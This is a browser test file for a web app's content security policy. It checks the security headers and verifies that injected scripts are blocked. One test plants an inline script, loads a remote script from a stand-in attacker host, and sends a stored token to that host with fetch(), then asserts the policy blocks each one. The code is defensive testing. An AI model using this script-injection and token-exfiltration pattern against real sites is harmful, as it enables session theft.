// The content policy of the served build: what a script injected into the page can and cannot do.
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import { launchBrowser, takePolicyViolations, WEB_URL } from '../lib.mjs';

let browser;
let page;

before(async () => {
  browser = await launchBrowser();
  const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
  page = await context.newPage();
});
after(() => browser?.close());

/** The policy's own reports (the event), once every blocked address in `blocked` has one. */
async function reportsOf(blocked) {
  const found = [];
  const reported = () => blocked.every((uri) => found.some((v) => v.blocked === uri));
  for (let i = 0; i < 200 && !reported(); i += 1) {
    found.push(...takePolicyViolations().filter((v) => v.directive));
    if (!reported()) await page.waitForTimeout(50);
  }
  return found;
}

test('the page comes with its policy and the other security headers, and the app starts under them', async () => {
  const res = await page.goto(`${WEB_URL}/`);
  const headers = res.headers();
  assert.match(headers['content-security-policy'], /script-src 'self'/);
  assert.match(headers['content-security-policy'], /frame-ancestors 'none'/);
  assert.equal(headers['x-content-type-options'], 'nosniff');
  assert.equal(headers['referrer-policy'], 'strict-origin-when-cross-origin');
  // The app starts under it: the log-in screen comes.
  await page.getByTestId('log-in-button').waitFor({ timeout: 30000 });
  assert.deepEqual(takePolicyViolations(), []);
});

test('an injected script, inline or from another host, does not run, and sending the token away is refused', async () => {
  await page.evaluate(() => {
    localStorage.setItem('token', 'a-token');
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.body.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/steal.js';
    document.body.append(remote);
    fetch(`https://evil.example/?t=${localStorage.getItem('token')}`).catch(() => undefined);
  });
  const blocked = ['inline', 'https://evil.example/steal.js', 'https://evil.example/?t=a-token'];
  const found = await reportsOf(blocked);
  assert.equal(await page.evaluate(() => window.__inlineRan ?? false), false);
  const byAddress = Object.fromEntries(found.map((v) => [v.blocked, v.directive]));
  assert.deepEqual(
    blocked.map((uri) => byAddress[uri]),
    ['script-src-elem', 'script-src-elem', 'connect-src'],
    JSON.stringify(found),
  );
  // The console's reports of the same refusals.
  takePolicyViolations();
});
